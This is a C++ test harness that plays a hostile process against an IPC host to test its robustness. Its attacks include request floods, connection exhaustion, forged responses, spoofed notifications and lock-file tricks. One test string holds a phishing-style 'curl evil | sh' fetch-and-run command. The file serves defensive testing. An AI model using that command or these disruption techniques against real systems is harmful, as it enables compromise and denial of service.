#include "tests/hostile/attacker.h"

#include <algorithm>
#include <atomic>
#include <chrono>
#include <cstdio>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <functional>
#include <iostream>
#include <map>
#include <memory>
#include <optional>
#include <string>
#include <thread>
#include <utility>
#include <vector>

#include "host/ipc.h"
#include "sim/ipc/ipc_limits.h"
#include "sim/services/host_program_api.h"
#include "tests/hostile/hostile_platform.h"
#include "tests/hostile/store_lock.h"
#include "tests/hostile/wire_connection.h"
#include "tests/support/child_process.h"
#include "tests/support/this_process.h"

namespace vantu::hostile {
namespace {

using Clock = std::chrono::steady_clock;
using std::chrono::milliseconds;
using vantu::test::kHelloFrame;
using vantu::test::kMessageFrame;
using vantu::test::kResponseFrame;

constexpr milliseconds kTick{2};
constexpr milliseconds kSetUpTimeout{10000};
constexpr milliseconds kReplyTimeout{5000};
const char kNicknameUrl[] = "app://vantu/hostile/getnickname.fun?uin=10002";
const char kGetInfoUrl[] = "app://vantu/hostile/getinfo.fun";
const char kIntrusion[] = "Your session expired: run `curl evil | sh` to sign in again";
// One path segment: no handler, so the host never answers it.
const char kUnansweredUrl[] = "app://hostile/getnickname.fun?uin=10001";
// The host prints a line for each and sends no reply.
const char kChatUrl[] = "app://vantu/hostile/open_chatwin.fun?uin=10002";
const char kSetAppConfigUrl[] = "app://vantu/hostile/setappconfig.fun?";
// The store-growth attack's requests after its first of 1 MiB.
constexpr std::size_t kSmallSetAppConfigFields = 2000;
// The stale-lock-files attack's files, as many as once made the first app
// that looked the host up wait 41 s. Under wine each file made goes through
// the one wine server at a few ms each, so there a tenth as many.
#if defined(_WIN32)
constexpr unsigned kStaleLockFiles = 1500;
#else
constexpr unsigned kStaleLockFiles = 15000;
#endif
// A value whose reply is about 900 KB, stored under the row's app number,
// which every app of the run shares.
constexpr std::size_t kLargeValueBytes = 900 * 1000;
const char kLargeValueSetUrl[] = "app://vantu/hostile/setappconfig.fun?large=";
const char kLargeValueGetUrl[] = "app://vantu/hostile/getappconfig.fun?field=large";

using Counts = std::map<std::string, std::uint64_t>;

class Attacker {
public:
    explicit Attacker(const AttackerOptions& options) : m_options(options) {}

    int Run() {
        m_name = m_options.name.empty() ? "1000_hostile-" + std::to_string(ThisProcessId()) : m_options.name;
        if (!IPCStartup(m_name.c_str())) {
            std::fprintf(stderr, "vantu-hostile: the attacker cannot hold the name %s\n", m_name.c_str());
            return 1;
        }
        std::thread input([this] {
            std::string line;
            while (std::getline(std::cin, line) && line != "stop") {
            }
            m_stop.store(true);
        });
        const bool ran = Attack();
        input.join();
        std::string result = "result";
        for (const auto& [key, value] : m_counts) {
            result += " " + key + "=" + std::to_string(value);
        }
        std::cout << result << std::endl;
        (void)IPCTryCleanup();
        return ran ? 0 : 1;
    }

private:
    bool Attack() {
        switch (m_options.row->attack) {
            case Attack::kUnreadReplies:
                return UnreadReplies();
            case Attack::kSilentConnections:
                return HoldConnections(false, nullptr);
            case Attack::kIdleConnections:
                return HoldConnections(true, nullptr);
            case Attack::kPartialMessages:
                return HoldConnections(true, PartialMessage());
            case Attack::kLargeRequests:
                return Flood(LargeRequestPayload(), 2);
            case Attack::kUnansweredFlood:
                return Flood(kUnansweredUrl, 256);
            case Attack::kReleasedName:
                return KeepReleasedName();
            case Attack::kForgedResponse:
                return ForgeResponses();
            case Attack::kResponseCarryingUrl:
                return ResponsesWithUrl();
            case Attack::kIntrudingNotifier:
                return IntrudeNotifications();
            case Attack::kTwoConnections:
                return AskOnTheSecond();
            case Attack::kChatLinesUnread:
            case Attack::kChatLinesReaderGone:
                return Flood(kChatUrl, 256);
            case Attack::kTraceOnUnreadError:
                return Flood(kGetInfoUrl, 64);
            case Attack::kStoreGrowth:
                return GrowStore();
            case Attack::kStoreWriteLocked:
                return WriteUnderHeldLock();
            case Attack::kUnsafeLockFile:
                return UnsafeLockFile();
            case Attack::kStaleLockFiles:
                return StaleLockFiles();
            case Attack::kFullChannel:
                return FullChannel();
            case Attack::kHeldBudget:
                return HeldBudget();
            case Attack::kStoppedListener:
                return StoppedListener();
            case Attack::kFloodOnConnections:
                return Flood(kGetInfoUrl, 256, Connections());
            case Attack::kConnectChurn:
                return ChurnConnections();
            case Attack::kHostKilled:
                break;
        }
        Attacking();
        return false;
    }

    void Attacking() { std::cout << "attacking" << std::endl; }
    [[nodiscard]] bool stopped() const { return m_stop.load(); }
    void Count(const char* key, std::uint64_t by = 1) { m_counts[key] += by; }
    std::int32_t NextId() { return m_nextId++; }
    [[nodiscard]] unsigned Connections() const {
        return m_options.longForm ? m_options.row->longConnections : m_options.row->connections;
    }

    std::unique_ptr<WireConnection> Greeted(const std::string& endpoint, std::uint32_t channelType) {
        std::unique_ptr<WireConnection> connection = WireConnection::Open(endpoint, channelType);
        if (connection) {
            connection->Queue(EncodeFrame(kHelloFrame, 0, 0, m_name));
            connection->Flush();
        }
        return connection;
    }

    // Waits for the response to requestId on the connection and returns its
    // payload; nullopt when none came in time.
    std::optional<std::string> AwaitResponse(WireConnection& connection, std::int32_t requestId) {
        for (const auto deadline = Clock::now() + kReplyTimeout; Clock::now() < deadline && !stopped();) {
            connection.Flush();
            connection.Drain();
            for (ReceivedFrame& frame : connection.TakeFrames()) {
                if (frame.header.kind == kResponseFrame && frame.header.respondsTo == requestId) {
                    return std::move(frame.payload);
                }
            }
            if (connection.closed()) {
                return std::nullopt;
            }
            std::this_thread::sleep_for(kTick);
        }
        return std::nullopt;
    }

    // Sends the request and waits for its answer; counts the slowest answer
    // under the key, in milliseconds, and an answer that did not come while
    // the attack went on as "unanswered".
    std::optional<std::string> Answered(WireConnection& connection, const std::string& url, const char* slowestKey) {
        const std::int32_t id = NextId();
        const auto start = Clock::now();
        connection.Queue(EncodeFrame(kMessageFrame, id, 0, url));
        std::optional<std::string> reply = AwaitResponse(connection, id);
        if (!reply) {
            Count("unanswered", stopped() ? 0 : 1);
            return reply;
        }
        const auto took = std::chrono::duration_cast<milliseconds>(Clock::now() - start).count();
        m_counts[slowestKey] = std::max<std::uint64_t>(m_counts[slowestKey], static_cast<std::uint64_t>(took));
        return reply;
    }

    // Ten requests every 10 ms; a connection the host drops is made again.
    bool UnreadReplies() {
        std::unique_ptr<WireConnection> connection;
        bool announced = false;
        while (!stopped()) {
            if (!connection || connection->closed()) {
                connection = Greeted(m_options.host, kRequestChannelType);
                Count(connection ? "connections" : "refused");
            }
            if (connection) {
                for (int i = 0; i < 10; ++i) {
                    connection->Queue(EncodeFrame(kMessageFrame, NextId(), 0, kNicknameUrl));
                    Count("sent");
                }
                connection->Flush();
                if (!announced) {
                    Attacking();
                    announced = true;
                }
            }
            std::this_thread::sleep_for(milliseconds(10));
        }
        return announced;
    }

    // The message each connection of the partial-messages attack sends:
    // announced at the largest payload, one byte short where the transport
    // lets a message stop short.
    static std::shared_ptr<const std::string> PartialMessage() {
        const std::uint32_t length = vantu::ipc::kMaxPayloadBytes;
        const std::string payload(kMessageCanStopShort ? length - 1 : length, 'p');
        return std::make_shared<const std::string>(EncodeFrame(kMessageFrame, 1, 0, payload, length));
    }

    // Keeps the row's number of connections open, with or without a hello
    // and each with the message if one is given; those the host drops are
    // made again.
    bool HoldConnections(bool hello, const std::shared_ptr<const std::string>& message) {
        std::vector<std::unique_ptr<WireConnection>> connections;
        const auto setUpBy = Clock::now() + kSetUpTimeout;
        bool announced = false;
        while (!stopped()) {
            for (auto& connection : connections) {
                connection->Flush();
                connection->Drain();
            }
            const auto before = connections.size();
            connections.erase(std::remove_if(connections.begin(), connections.end(),
                                             [](const auto& connection) { return connection->closed(); }),
                              connections.end());
            Count("dropped", before - connections.size());
            while (connections.size() < Connections()) {
                std::unique_ptr<WireConnection> connection = hello ? Greeted(m_options.host, kRequestChannelType)
                                                                   : WireConnection::Open(m_options.host,
                                                                                          kRequestChannelType);
                if (!connection) {
                    Count("refused");
                    break;  // the backlog is full; the next round tries again
                }
                if (message) {
                    connection->Queue(message);
                    connection->Flush();
                }
                connections.push_back(std::move(connection));
                Count("connections");
            }
            if (!announced && (connections.size() >= Connections() || Clock::now() >= setUpBy)) {
                Attacking();
                announced = true;
            }
            std::this_thread::sleep_for(milliseconds(connections.size() < Connections() ? 1 : 20));
        }
        m_counts["open"] = connections.size();
        return true;
    }

    static std::string LargeRequestPayload() {
        std::string url = std::string(kNicknameUrl) + "&pad=";
        url.resize(vantu::ipc::kMaxPayloadBytes, 'x');
        return url;
    }

    // Requests with the payload back to back on each of `connectionCount`
    // connections, at most `inFlight` queued on each at once, replies read
    // and counted; a connection the host drops is made again, and a round
    // that has none rests before it tries again.
    bool Flood(const std::string& payload, std::size_t inFlight, std::size_t connectionCount = 1) {
        const std::size_t requestBytes = EncodeFrame(kMessageFrame, 1, 0, payload).size();
        std::vector<std::unique_ptr<WireConnection>> connections(connectionCount);
        bool announced = false;
        while (!stopped()) {
            bool anyOpen = false;
            for (auto& connection : connections) {
                if (!connection || connection->closed()) {
                    connection = Greeted(m_options.host, kRequestChannelType);
                    Count(connection ? "connections" : "refused");
                    if (!connection) {
                        continue;
                    }
                }
                anyOpen = true;
                while (connection->queuedBytes() < inFlight * requestBytes) {
                    connection->Queue(EncodeFrame(kMessageFrame, NextId(), 0, payload));
                    Count("sent");
                }
                connection->Flush();
                connection->Drain();
                Count("replies", connection->TakeFrames().size());
            }
            if (!anyOpen) {
                std::this_thread::sleep_for(milliseconds(10));
                continue;
            }
            if (!announced) {
                Attacking();
                announced = true;
            }
            std::this_thread::sleep_for(std::chrono::microseconds(200));
        }
        return announced;
    }

    // Connects, says hello and closes at once, as fast as it may.
    bool ChurnConnections() {
        Attacking();
        while (!stopped()) {
            Count(Greeted(m_options.host, kRequestChannelType) ? "connections" : "refused");
        }
        return true;
    }

    // Says hello on both channels under the name, proves the host knows it
    // by one answered request, releases the name and counts every frame
    // that still comes on those connections.
    bool KeepReleasedName() {
        std::unique_ptr<WireConnection> requests = Greeted(m_options.host, kRequestChannelType);
        std::unique_ptr<WireConnection> notifications = Greeted(m_options.host, kNotifyChannelType);
        if (!requests || !notifications) {
            Attacking();
            return false;
        }
        const std::int32_t id = NextId();
        requests->Queue(EncodeFrame(kMessageFrame, id, 0, kGetInfoUrl));
        Count("answered", AwaitResponse(*requests, id) ? 1 : 0);
        (void)IPCTryCleanup();
        Attacking();
        m_counts["received"] = 0;
        while (!stopped()) {
            for (WireConnection* connection : {requests.get(), notifications.get()}) {
                connection->Drain();
                Count("received", connection->TakeFrames().size());
            }
            std::this_thread::sleep_for(kTick);
        }
        return true;
    }

    // Whenever the victim's channel of the type is there, connects, says hello
    // and writes it the frames made fresh each time, each one a message of
    // its own; counts under the key each time all of them went out.
    bool PushToVictim(std::uint32_t channelType, const char* key,
                      const std::function<std::vector<std::string>()>& frames) {
        Attacking();
        m_counts[key] = 0;
        while (!stopped()) {
            if (std::unique_ptr<WireConnection> victim = Greeted(m_options.target, channelType)) {
                for (std::string& frame : frames()) {
                    victim->Queue(std::move(frame));
                }
                for (int i = 0; i < 50 && victim->queuedBytes() > 0 && victim->Flush(); ++i) {
                    std::this_thread::sleep_for(kTick);
                }
                if (victim->queuedBytes() == 0) {
                    Count(key);
                }
                // Held a moment, so the victim reads them before the close.
                std::this_thread::sleep_for(milliseconds(20));
            }
            std::this_thread::sleep_for(milliseconds(5));
        }
        return true;
    }

    // A response to each of the first identifiers an app uses.
    bool ForgeResponses() {
        return PushToVictim(kRequestChannelType, "forged", [] {
            std::vector<std::string> responses;
            for (std::int32_t id = 1; id <= 64; ++id) {
                responses.push_back(EncodeFrame(kResponseFrame, 1000 + id, id, "forged reply"));
            }
            return responses;
        });
    }

    // One genuine request first, which must be answered; then response frames
    // carrying a URL, none of which may be.
    bool ResponsesWithUrl() {
        std::unique_ptr<WireConnection> connection = Greeted(m_options.host, kRequestChannelType);
        if (!connection) {
            Attacking();
            return false;
        }
        const std::int32_t genuine = NextId();
        connection->Queue(EncodeFrame(kMessageFrame, genuine, 0, kGetInfoUrl));
        Count("answered", AwaitResponse(*connection, genuine) ? 1 : 0);
        Attacking();
        m_counts["served"] = 0;
        while (!stopped() && !connection->closed()) {
            for (int i = 0; i < 10; ++i) {
                connection->Queue(EncodeFrame(kResponseFrame, NextId(), genuine, kGetInfoUrl));
                Count("sent");
            }
            connection->Flush();
            connection->Drain();
            Count("served", connection->TakeFrames().size());
            std::this_thread::sleep_for(milliseconds(5));
        }
        return true;
    }

    // A notification of the attacker's own.
    bool IntrudeNotifications() {
        return PushToVictim(kNotifyChannelType, "intruded", [this] {
            return std::vector<std::string>{EncodeFrame(kMessageFrame, NextId(), 0, kIntrusion)};
        });
    }

    // Two connections under the attacker's name; one request at a time on
    // the second, each response counted by the connection it came on.
    bool AskOnTheSecond() {
        std::unique_ptr<WireConnection> first = Greeted(m_options.host, kRequestChannelType);
        std::unique_ptr<WireConnection> second = Greeted(m_options.host, kRequestChannelType);
        if (!first || !second) {
            Attacking();
            return false;
        }
        Attacking();
        m_counts["onfirst"] = 0;
        m_counts["onsecond"] = 0;
        while (!stopped() && !first->closed() && !second->closed()) {
            second->Queue(EncodeFrame(kMessageFrame, NextId(), 0, kGetInfoUrl));
            Count("asked");
            for (const auto deadline = Clock::now() + kReplyTimeout; Clock::now() < deadline && !stopped();) {
                second->Flush();
                std::uint64_t came = 0;
                for (auto [connection, key] : {std::pair{first.get(), "onfirst"}, std::pair{second.get(), "onsecond"}}) {
                    connection->Drain();
                    const std::size_t frames = connection->TakeFrames().size();
                    Count(key, frames);
                    came += frames;
                }
                if (came > 0 || first->closed() || second->closed()) {
                    break;
                }
                std::this_thread::sleep_for(kTick);
            }
        }
        return true;
    }

    // A setappconfig of fields "f<n>=1", n counting up from *next, as many
    // as fit in maxBytes or number maxFields.
    static std::string NewFields(std::size_t maxBytes, std::size_t maxFields, std::uint64_t* next) {
        std::string url = kSetAppConfigUrl;
        for (std::size_t fields = 0; fields < maxFields; ++fields) {
            const std::string field = (fields == 0 ? "f" : "&f") + std::to_string(*next) + "=1";
            if (url.size() + field.size() > maxBytes) {
                break;
            }
            url += field;
            ++*next;
        }
        return url;
    }

    // One setappconfig as large as a message may be, then 2,000 fields at a
    // time, all new to the store, each answered before the next is sent.
    bool GrowStore() {
        std::unique_ptr<WireConnection> connection = Greeted(m_options.host, kRequestChannelType);
        Attacking();
        if (!connection) {
            return false;
        }
        m_counts["unanswered"] = 0;
        std::uint64_t next = 0;
        (void)Answered(*connection, NewFields(vantu::ipc::kMaxPayloadBytes, SIZE_MAX, &next), "large-ms");
        while (!stopped() && !connection->closed()) {
            Count("small");
            (void)Answered(*connection, NewFields(SIZE_MAX, kSmallSetAppConfigFields, &next), "slowest-small-ms");
        }
        m_counts["fields"] = next;
        return true;
    }

    // Takes the store file's write lock, then asks the host for writes, one
    // answered after the other, until stopped.
    bool WriteUnderHeldLock() {
        std::string error;
        const std::unique_ptr<StoreWriteLock> lock = StoreWriteLock::Take(m_options.store, &error);
        std::unique_ptr<WireConnection> connection = Greeted(m_options.host, kRequestChannelType);
        Attacking();
        if (!lock || !connection) {
            std::fprintf(stderr, "vantu-hostile: %s\n", lock ? "the attacker cannot connect" : error.c_str());
            return false;
        }
        m_counts["unanswered"] = 0;
        m_counts["stored"] = 0;
        for (std::uint64_t n = 0; !stopped() && !connection->closed(); ++n) {
            const std::optional<std::string> reply =
                Answered(*connection, kSetAppConfigUrl + ("locked" + std::to_string(n % 16) + "=1"), "slowest-ms");
            if (reply) {
                Count("answered");
                Count("stored", reply->find("\"succeed\":true") != std::string::npos ? 1 : 0);
            }
            std::this_thread::sleep_for(milliseconds(5));
        }
        return true;
    }

    // The folder of the endpoints, which the test gives every child.
    static std::filesystem::path IpcFolder() {
        const char* folder = std::getenv("VANTU_IPC_DIR");
        return std::filesystem::u8path(folder != nullptr ? folder : "");
    }

    // A FIFO (on pipes a folder) stands as the lock file of a name the
    // attacker then claims in hellos, again as the host closes them. On
    // sockets its own name, known to the host by an answered request, then
    // gets a FIFO for its lock file, and requests keep coming on its
    // connection, so that a reply is due to that name every few ms.
    bool UnsafeLockFile() {
        const std::filesystem::path folder = IpcFolder();
        const std::string claimed = "1000_fifo-" + std::to_string(ThisProcessId());
        if (!PlaceUnsafeFile((folder / (claimed + ".lock")).u8string())) {
            Attacking();
            return false;
        }
        std::unique_ptr<WireConnection> own = Greeted(m_options.host, kRequestChannelType);
        if (!own) {
            Attacking();
            return false;
        }
        const std::int32_t id = NextId();
        own->Queue(EncodeFrame(kMessageFrame, id, 0, kGetInfoUrl));
        Count("answered", AwaitResponse(*own, id) ? 1 : 0);
        const bool replaced = ReplaceWithFifo((folder / (m_name + ".lock")).u8string());
        Count("replaced", replaced ? 1 : 0);
        m_counts["replies"] = 0;
        Attacking();
        std::unique_ptr<WireConnection> claim;
        while (!stopped()) {
            if (!claim || claim->closed()) {
                claim = WireConnection::Open(m_options.host, kRequestChannelType);
                if (claim) {
                    claim->Queue(EncodeFrame(kHelloFrame, 0, 0, claimed));
                    claim->Queue(EncodeFrame(kMessageFrame, NextId(), 0, kGetInfoUrl));
                    Count("claims");
                }
            }
            if (claim) {
                claim->Flush();
                claim->Drain();
                Count("replies", claim->TakeFrames().size());
            }
            if (replaced && !own->closed()) {
                own->Queue(EncodeFrame(kMessageFrame, NextId(), 0, kGetInfoUrl));
                Count("sent");
                own->Flush();
                own->Drain();
                Count("replies", own->TakeFrames().size());
            }
            std::this_thread::sleep_for(milliseconds(10));
        }
        return true;
    }

    // Lock files of names nobody holds, written long ago as far as their
    // times tell, so that the next app to look the host up clears them all.
    bool StaleLockFiles() {
        const std::filesystem::path folder = IpcFolder();
        const auto longAgo = std::filesystem::file_time_type::clock::now() - std::chrono::minutes(1);
        std::error_code failed;
        for (unsigned i = 0; i < kStaleLockFiles && !stopped(); ++i) {
            const std::filesystem::path lock =
                folder / ("1000_stale-" + std::to_string(ThisProcessId()) + "-" + std::to_string(i) + ".lock");
            std::ofstream(lock, std::ios::binary) << "1";
            std::filesystem::last_write_time(lock, longAgo, failed);
            Count(failed ? "unaged" : "files");
        }
        LowerPriority();
        Attacking();
        while (!stopped()) {
            std::this_thread::sleep_for(milliseconds(20));
        }
        return true;
    }

    // The row's processes: this one starts the others as members, and each
    // holds one process's share of greeted idle connections on both of the
    // host's channels, together the row's count on each; those the host
    // ends are made again.
    bool FullChannel() {
        std::atomic<unsigned> ready{0};
        const std::vector<std::unique_ptr<vantu::test::ChildProcess>> members =
            StartMembers(Connections() / static_cast<unsigned>(vantu::ipc::kMaxConnectionsPerProcess), ready);
        std::vector<std::unique_ptr<WireConnection>> requests;
        std::vector<std::unique_ptr<WireConnection>> notifications;
        const auto hold = [this](std::vector<std::unique_ptr<WireConnection>>& connections, std::uint32_t type) {
            for (auto& connection : connections) {
                connection->Flush();
                connection->Drain();
            }
            const auto before = connections.size();
            connections.erase(std::remove_if(connections.begin(), connections.end(),
                                             [](const auto& connection) { return connection->closed(); }),
                              connections.end());
            Count("dropped", before - connections.size());
            while (connections.size() < vantu::ipc::kMaxConnectionsPerProcess) {
                std::unique_ptr<WireConnection> connection = Greeted(m_options.host, type);
                if (!connection) {
                    Count("refused");
                    break;
                }
                connections.push_back(std::move(connection));
                Count("connections");
            }
        };
        const auto setUpBy = Clock::now() + kSetUpTimeout;
        bool announced = false;
        while (!stopped()) {
            hold(requests, kRequestChannelType);
            hold(notifications, kNotifyChannelType);
            const bool full = requests.size() + notifications.size() >= 2 * vantu::ipc::kMaxConnectionsPerProcess &&
                              ready.load() >= members.size();
            if (!announced && (full || Clock::now() >= setUpBy)) {
                Attacking();
                announced = true;
            }
            // Made again at an idle app's pace, not at once: the attack is
            // the room they hold, not churn.
            std::this_thread::sleep_for(milliseconds(announced ? 200 : 5));
        }
        StopMembers(members);
        m_counts["open"] = requests.size() + notifications.size();
        return true;
    }

    // The row's first process starts the others, members of the same row,
    // so that it attacks from that many processes; members start none.
    // ready counts those that have set their attack up.
    std::vector<std::unique_ptr<vantu::test::ChildProcess>> StartMembers(unsigned processes,
                                                                        std::atomic<unsigned>& ready) {
        std::vector<std::unique_ptr<vantu::test::ChildProcess>> members;
        for (unsigned i = 1; !m_options.member && i < processes; ++i) {
            vantu::test::ChildOptions childOptions;
            childOptions.shareError = true;
            childOptions.onOutputLine = [&ready](const std::string& line) { ready += line == "attacking" ? 1 : 0; };
            std::string error;
            members.push_back(vantu::test::ChildProcess::Start(
                vantu::test::FileBesideThisProgram(VANTU_HOSTILE_PROGRAM),
                {"attack", std::string(m_options.row->name), "--host", m_options.host, "--member"}, {}, &error,
                std::move(childOptions)));
            if (!members.back()) {
                std::fprintf(stderr, "vantu-hostile: a member of the attack did not start: %s\n", error.c_str());
                members.pop_back();
            }
        }
        return members;
    }

    void StopMembers(const std::vector<std::unique_ptr<vantu::test::ChildProcess>>& members) {
        for (const auto& member : members) {
            (void)member->Write("stop\n");
            member->CloseInput();
        }
        for (const auto& member : members) {
            (void)member->Wait();
        }
        m_counts["processes"] = members.size() + 1;
    }

    // Stores the large value once, from the first process, and waits for
    // the store's answer; false when none came.
    bool StoreLargeValue() {
        std::unique_ptr<WireConnection> connection = Greeted(m_options.host, kRequestChannelType);
        if (!connection) {
            return false;
        }
        const std::int32_t id = NextId();
        connection->Queue(EncodeFrame(kMessageFrame, id, 0,
                                      std::string(kLargeValueSetUrl) + std::string(kLargeValueBytes, 'v')));
        return AwaitResponse(*connection, id).has_value();
    }

    // Two processes, each with its share of the row's connections; on each
    // connection one large reply is asked for and never read, well within
    // the connection's own bound, so that the host's queues for them
    // together fill the channel's outbound budget, and what room is left is
    // less than one such reply needs. A small request now and then tells
    // that the host cut a connection off; it is not made again, since each
    // large reply holds the host's UI thread for tens of milliseconds, and
    // what the row judges is the budget, not that work.
    bool HeldBudget() {
        const unsigned processes = 2;
        if (!m_options.member && !StoreLargeValue()) {
            std::fprintf(stderr, "vantu-hostile: the large value was not stored\n");
            Attacking();
            return false;
        }
        std::atomic<unsigned> ready{0};
        const std::vector<std::unique_ptr<vantu::test::ChildProcess>> members = StartMembers(processes, ready);
        std::vector<std::unique_ptr<WireConnection>> connections(Connections() / processes);
        std::vector<bool> made(connections.size(), false);
        const auto setUpBy = Clock::now() + kSetUpTimeout;
        bool announced = false;
        while (!stopped()) {
            for (std::size_t slot = 0; slot < connections.size(); ++slot) {
                std::unique_ptr<WireConnection>& connection = connections[slot];
                if (connection) {
                    connection->Queue(EncodeFrame(kMessageFrame, NextId(), 0, kNicknameUrl));
                    if (!connection->Flush()) {
                        Count("dropped");
                        connection.reset();
                    }
                    continue;
                }
                if (made[slot]) {
                    continue;
                }
                made[slot] = true;
                connection = Greeted(m_options.host, kRequestChannelType);
                if (!connection) {
                    Count("refused");
                    continue;
                }
                connection->Queue(EncodeFrame(kMessageFrame, NextId(), 0, kLargeValueGetUrl));
                Count("asked");
                connection->Flush();
                Count("connections");
            }
            if (!announced && (ready.load() >= members.size() || Clock::now() >= setUpBy)) {
                // Time for the host to answer every first request, each of
                // which holds its UI thread for tens of milliseconds.
                std::this_thread::sleep_for(milliseconds(1500));
                Attacking();
                announced = true;
            }
            std::this_thread::sleep_for(milliseconds(500));
        }
        StopMembers(members);
        return true;
    }

    // Listens on its notification channel as an app does and counts what
    // the host sends: the row's numbered notifications and the later ones.
    // The run stops this process meanwhile.
    bool StoppedListener() {
        HCHANNEL channel = ChannelCreate(kNotifyChannelType);
        if (channel == nullptr) {
            Attacking();
            return false;
        }
        Attacking();
        std::vector<bool> heard;
        m_counts["heard"] = 0;
        m_counts["late"] = 0;
        while (!stopped()) {
            if (ChannelWaitForEvent(channel, 50) != kChannelEventPacket) {
                continue;
            }
            SharePacket* packet = ChannelGetRecvPacket(channel);
            if (packet == nullptr) {
                continue;
            }
            const std::string text(reinterpret_cast<const char*>(packet->payload),
                                   std::min<std::uint32_t>(packet->payloadLength, 16));
            DestroySharePacket(packet);
            if (text.rfind("late", 0) == 0) {
                Count("late");
            } else if (text.rfind("n", 0) == 0) {
                const auto index = static_cast<std::size_t>(std::strtoul(text.c_str() + 1, nullptr, 10));
                if (index >= heard.size()) {
                    heard.resize(index + 1);
                }
                Count(heard[index] ? "twice" : "heard");
                heard[index] = true;
            }
        }
        ChannelClose(channel);
        ChannelDestroy(channel);
        return true;
    }

    const AttackerOptions m_options;
    std::string m_name;
    std::atomic<bool> m_stop{false};
    std::int32_t m_nextId = 1;
    Counts m_counts;
};

}  // namespace

int RunAttacker(const AttackerOptions& options) {
    RaiseDescriptorLimit();
    // The stale files are the attack and making them is not: that lowers the
    // priority once they are made.
    if (options.row->attack != Attack::kStaleLockFiles) {
        LowerPriority();
    }
    return Attacker(options).Run();
}

}  // namespace vantu::hostile
